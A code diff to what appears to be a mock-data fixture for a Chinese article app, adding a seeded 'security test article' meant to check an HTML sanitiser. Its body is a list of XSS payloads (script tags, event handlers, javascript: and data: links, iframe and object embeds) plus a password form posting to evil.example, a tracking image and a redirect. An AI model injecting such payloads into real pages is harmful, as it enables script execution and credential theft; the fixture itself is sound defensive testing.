@@ -14,6 +14,31 @@ declare module '../state' {
   }
 }
 
+/** The stand-in's tutorial video, one of its own files. */
+export const TUTORIAL_VIDEO = 'static/video/tutorial.webm'
+
+/** An article whose body tries everything a sanitiser must stop; each attempt would set `window.__hostile`. */
+export const HOSTILE_ARTICLE_ID = 90
+export const HOSTILE_HTML = [
+  '<p>正文之前</p>',
+  '<script>window.__hostile = "script"</script>',
+  '<img src="static/article/a1.png" onerror="window.__hostile = \'onerror\'" onload="window.__hostile = \'onload\'">',
+  '<img src="data:image/png;base64,AAAA" onerror="window.__hostile = \'broken image\'">',
+  '<a id="js-link" href="javascript:window.__hostile = \'link\'">脚本链接</a>',
+  '<a id="data-link" href="data:text/html,&lt;script&gt;parent.__hostile = 1&lt;/script&gt;">数据链接</a>',
+  '<svg onload="window.__hostile = \'svg\'"><script>window.__hostile = "svg script"</script></svg>',
+  '<iframe src="javascript:parent.__hostile = \'frame\'"></iframe>',
+  '<object data="data:text/html,&lt;script&gt;parent.__hostile=1&lt;/script&gt;"></object>',
+  '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
+  '<div id="overlay" style="position:fixed;inset:0;z-index:99999;background:red">遮罩</div>',
+  '<p style="background:url(https://evil.example/track.png)">追踪</p>',
+  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
+  '<base href="https://evil.example/">',
+  '<style>body { display: none }</style>',
+  '<details open ontoggle="window.__hostile = \'toggle\'"><summary>详情</summary></details>',
+  '<p>正文之后</p>',
+].join('')
+
 function html(title: string, body: string): string {
   return `<h3>${title}</h3><p>${body}</p>`
 }
@@ -74,10 +99,17 @@ function seedArticles(): ArticleRecord[] {
         type: i % 4 === 3 ? 2 : 1,
         img_url: picture,
         add_time: day(20 - i, '09:30'),
-        content: html(title, `第${i + 1}课：按步骤操作即可完成。`) + `<p><IMG src="${picture}"></p>`,
+        content:
+          html(title, `第${i + 1}课：按步骤操作即可完成。`) +
+          (i % 4 === 3
+            ? `<video src="${TUTORIAL_VIDEO}" controls></video>`
+            : `<p><IMG src="${picture}"></p>`),
       }),
     )
   }
+  list.push(
+    article({ id: HOSTILE_ARTICLE_ID, title: '安全测试文章', category_id: 99, content: HOSTILE_HTML }),
+  )
   return list
 }
 
